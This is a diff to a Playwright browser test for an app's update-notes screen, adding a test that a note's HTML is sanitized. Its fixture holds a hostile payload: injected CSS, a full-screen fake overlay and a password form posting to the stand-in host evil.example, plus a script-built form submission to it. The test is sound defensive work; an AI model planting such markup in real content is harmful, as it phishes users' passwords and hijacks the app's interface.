@@ -1,7 +1,7 @@
 import assert from "node:assert/strict";
 import { setTimeout as sleep } from "node:timers/promises";
 import type { Page } from "playwright-core";
-import { button, text, visible } from "./harness/app-steps";
+import { button, reachable, text, visible } from "./harness/app-steps";
 import { writeStored } from "./harness/app-storage";
 import { browserTest } from "./harness/browser-test";
 import {
@@ -39,6 +39,14 @@ const NOTES = [
 
 const NOTES_PATH = "/api/atualizacaoSistema";
 
+/** The home screen of a user with the notes' tile among the favourites. */
+async function openHomeWithNotesTile(page: Page): Promise<void> {
+  await openHomeAs(page, HOME_USERS.carlos);
+  await writeStored(page, favouritesKey(HOME_USERS.carlos), '[{"id":"ultimas_atualizacoes","views":4}]');
+  await page.reload();
+  await expectHomeScreen(page);
+}
+
 /**
  * Opens the list through its favourite tile (stored as another visit would have left it), so
  * that this test does not depend on the side menu, which has tests of its own.
@@ -52,10 +60,7 @@ async function openUpdateNotes(page: Page): Promise<void> {
 browserTest(
   "atualizações: lista vazia, lista com notas e uma nota com o HTML sanitizado",
   async ({ page, context }) => {
-    await openHomeAs(page, HOME_USERS.carlos);
-    await writeStored(page, favouritesKey(HOME_USERS.carlos), '[{"id":"ultimas_atualizacoes","views":4}]');
-    await page.reload();
-    await expectHomeScreen(page);
+    await openHomeWithNotesTile(page);
 
     await defaultServer.script({ method: "GET", path: NOTES_PATH, body: [] });
     await openUpdateNotes(page);
@@ -109,5 +114,73 @@ browserTest(
 
     // One screen, one request: opening notes and coming back does not fetch the list again.
     assert.equal((await defaultServer.requests({ method: "GET", path: NOTES_PATH })).length, 1);
+  },
+);
+
+const RESTYLING_NOTE = {
+  codigo: 8,
+  descricao: "Aviso de segurança",
+  data_atualizacao: "2026-03-12T12:00:00Z",
+  produto: "Zuvo App",
+  atualizacoes:
+    "<p>Leia com atenção.</p>" +
+    "<style>.MuiAppBar-root { display: none !important } body { background: rgb(255, 0, 0) !important }</style>" +
+    '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Tela falsa</div>' +
+    '<form action="https://evil.example/roubar" method="get"><p>Confirme os seus dados</p>' +
+    '<input name="senha" placeholder="Senha"><button type="submit">Enviar</button></form>',
+};
+
+browserTest(
+  "atualizações: uma nota não muda o estilo do app, não cobre a seta de voltar e não envia formulário",
+  async ({ page, context }) => {
+    const leaks: string[] = [];
+    await context.route("https://evil.example/**", (route) => {
+      leaks.push(route.request().url());
+      return route.fulfill({ status: 200, contentType: "text/html", body: "<p>roubado</p>" });
+    });
+    await openHomeWithNotesTile(page);
+    await defaultServer.script({ method: "GET", path: NOTES_PATH, body: [RESTYLING_NOTE] });
+    await openUpdateNotes(page);
+    await button(page, "VISUALIZAR").click();
+    await visible(text(page, "Leia com atenção."), text(page, "Confirme os seus dados"));
+
+    const note = page.getByTestId("nota-html").filter({ visible: true });
+    assert.equal(
+      await note.locator("style, form, input, button").count(),
+      0,
+      "a nota manteve estilo ou formulário",
+    );
+    assert.equal(await text(page, "Enviar").count(), 0);
+    const look = await page.evaluate(() => ({
+      body: getComputedStyle(document.body).backgroundColor,
+      bars: [...document.querySelectorAll(".MuiAppBar-root")].filter(
+        (b) => getComputedStyle(b).display === "none",
+      ).length,
+    }));
+    assert.deepEqual(look, { body: "rgb(241, 245, 251)", bars: 0 }, "o estilo da nota mudou o app");
+    // The note's inline styles stay inside its box: the back arrow is still there to tap.
+    const back = button(page, "Voltar");
+    assert.equal(await reachable(back), true, "a seta de voltar ficou coberta");
+
+    await back.click();
+    await visible(text(page, "Aviso de segurança"), button(page, "VISUALIZAR"));
+
+    // Even a form made by script cannot be sent from the app's page.
+    const refused = await page.evaluate(
+      () =>
+        new Promise<string>((resolve) => {
+          document.addEventListener("securitypolicyviolation", (e) => resolve(e.effectiveDirective), {
+            once: true,
+          });
+          const form = document.createElement("form");
+          form.action = "https://evil.example/roubar";
+          document.body.append(form);
+          form.submit();
+          setTimeout(() => resolve("nenhuma"), 2000);
+        }),
+    );
+    assert.equal(refused, "form-action");
+    assert.equal(await page.evaluate(() => document.body.innerText.includes("Aviso de segurança")), true);
+    assert.deepEqual(leaks, []);
   },
 );
